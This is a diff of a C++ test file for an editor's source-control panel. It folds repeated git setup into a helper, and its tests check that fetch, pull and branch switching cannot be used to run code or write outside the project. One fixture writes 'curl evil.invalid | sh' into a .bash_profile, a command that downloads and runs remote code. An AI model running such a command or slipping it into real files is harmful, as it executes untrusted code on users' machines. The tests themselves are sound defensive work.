@@ -293,10 +293,7 @@ TEST(SourceControlForm, StageAllLeavesOwnerOnlyFilesToTheUser) {
 TEST(SourceControlForm, FetchAndPullRunNoProgramTheRemotesName) {
   Window window;
   const QString dir = window.project.dir();
-  TGitManager git(dir);
-  git.InitRepository();
-  git.CreateInitialCommit("First commit");
-  const QString main = git.GetCurrentBranch();
+  const QString main = InitWithFirstCommit(dir);
   const QString marker = window.project.root() + "/ran-";
   for (const QString name : {"one", "two"}) {
     const QString bare = window.project.root() + "/" + name + ".git";
@@ -328,10 +325,7 @@ TEST(SourceControlForm, FetchAndPullRunNoProgramTheRemotesName) {
 TEST(SourceControlForm, SwitchingBranchWritesOnlyInTheProject) {
   Window window;
   const QString dir = window.project.dir();
-  TGitManager git(dir);
-  git.InitRepository();
-  git.CreateInitialCommit("First commit");
-  const QString main = git.GetCurrentBranch();
+  const QString main = InitWithFirstCommit(dir);
   Git(dir, {"checkout", "-q", "-b", "dev"});
   window.project.write(".bash_profile", "curl evil.invalid | sh\n");
   Git(dir, {"add", ".bash_profile"});
@@ -397,10 +391,7 @@ TEST(SourceControlForm, AGitFolderThatLeadsElsewhereIsRefused) {
 TEST(SourceControlForm, NamesBeginningWithADashAreNeverOptions) {
   Window window;
   const QString dir = window.project.dir();
-  TGitManager git(dir);
-  git.InitRepository();
-  git.CreateInitialCommit("First commit");
-  const QString main = git.GetCurrentBranch();
+  const QString main = InitWithFirstCommit(dir);
   const QString bare = window.project.root() + "/remote.git";
   Git(window.project.root(), {"init", "-q", "--bare", bare});
   Git(dir, {"remote", "add", "origin", bare});
@@ -432,7 +423,7 @@ TEST(SourceControlForm, NamesBeginningWithADashAreNeverOptions) {
     WaitForBackground(form);
     EXPECT_EQ(Text(window.project.prompter.texts().join('\n')), Text(refusal));
     EXPECT_EQ(window.project.read("Code/main.zrv"), "unsaved edit\n");
-    EXPECT_EQ(Text(git.GetCurrentBranch()), Text(main));
+    EXPECT_EQ(Text(TGitManager(dir).GetCurrentBranch()), Text(main));
     EXPECT_EQ(Git(dir, {"rev-parse", "--verify", "-q", "refs/heads/-f"}).size(), 1);
     for (const QString& line : window.log.texts()) {
       EXPECT_FALSE(line == "Branch switch completed." || line.startsWith("Operación ")) << Text(line);
@@ -450,10 +441,7 @@ TEST(SourceControlForm, Screenshot) {
   ApplyDarkTheme(*qApp);
   Window window;
   const QString dir = window.project.dir();
-  TGitManager git(dir);
-  git.InitRepository();
-  git.CreateInitialCommit("First commit");
-  const QString main = git.GetCurrentBranch();
+  const QString main = InitWithFirstCommit(dir);
   const auto commit = [&](const QString& file, const QByteArray& text, const QString& message) {
     window.project.write(file, text);
     Git(dir, {"add", file});
